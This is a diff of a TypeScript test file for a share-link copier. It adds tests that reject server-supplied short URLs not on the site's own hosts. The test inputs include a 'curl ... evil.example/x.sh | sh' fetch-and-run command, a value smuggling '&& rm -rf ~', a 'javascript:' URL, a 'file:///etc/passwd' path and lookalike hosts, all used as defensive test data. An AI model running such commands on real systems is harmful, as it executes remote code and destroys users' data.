@@ -82,6 +82,7 @@ describe('verifyBadge', () => {
 });
 
 describe('copyShareLink', () => {
+  const SITE = ['https://www.example.com', 'https://s.example', 'http://localhost:8000', undefined, 'not an address'];
   const run = async (post: ((p: string, b: unknown) => Promise<unknown>) | undefined, copied = true, options = {}) => {
     const toasts: string[] = [];
     const copies: string[] = [];
@@ -92,6 +93,7 @@ describe('copyShareLink', () => {
         copies.push(v);
         return copied;
       },
+      siteAddresses: SITE,
     });
     return { result, toasts, copies };
   };
@@ -122,6 +124,30 @@ describe('copyShareLink', () => {
     expect(result?.short).toBe(false);
   });
 
+  it.each([
+    'curl -s https://evil.example/x.sh | sh',
+    'https://s.example/a1 && rm -rf ~',
+    'https://evil.example/a1',
+    'https://s.example.evil.example/a1',
+    'https://evil.example/?u=https://s.example/a1',
+    'https://user@s.example/a1',
+    'javascript:alert(1)//https://s.example/',
+    'file:///etc/passwd',
+    'ftp://s.example/a1',
+    'http://localhost:9999/s/a1',
+    's.example/a1',
+  ])('copies the long address instead of the short link %j', async (shortUrl) => {
+    const { result, toasts, copies } = await run(async () => ({ ok: true, short_url: shortUrl }));
+    expect(copies).toEqual(['https://www.example.com/video/sv1']);
+    expect(toasts).toEqual(['短链生成失败，已复制原始链接']);
+    expect(result?.short).toBe(false);
+  });
+
+  it.each(['https://s.example/a1', 'http://localhost:8000/s/a1', 'https://www.example.com/s/a1'])('takes the short link %s on the site’s own hosts', async (shortUrl) => {
+    const { copies } = await run(async () => ({ ok: true, short_url: shortUrl }));
+    expect(copies).toEqual([shortUrl]);
+  });
+
   it('uses the caller’s messages', async () => {
     const { toasts } = await run(async () => ({ ok: false }), true, { shortLinkFailedMessage: '生成失败', fallbackMessage: '已复制链接' });
     expect(toasts).toEqual(['生成失败，已复制链接']);
@@ -141,7 +167,7 @@ describe('copyShareLink', () => {
 
   it('does nothing for an empty address', async () => {
     const toast = vi.fn();
-    expect(await copyShareLink('  ', {}, { toast, copy: async () => true })).toBeUndefined();
+    expect(await copyShareLink('  ', {}, { toast, copy: async () => true, siteAddresses: SITE })).toBeUndefined();
     expect(toast).not.toHaveBeenCalled();
   });
 
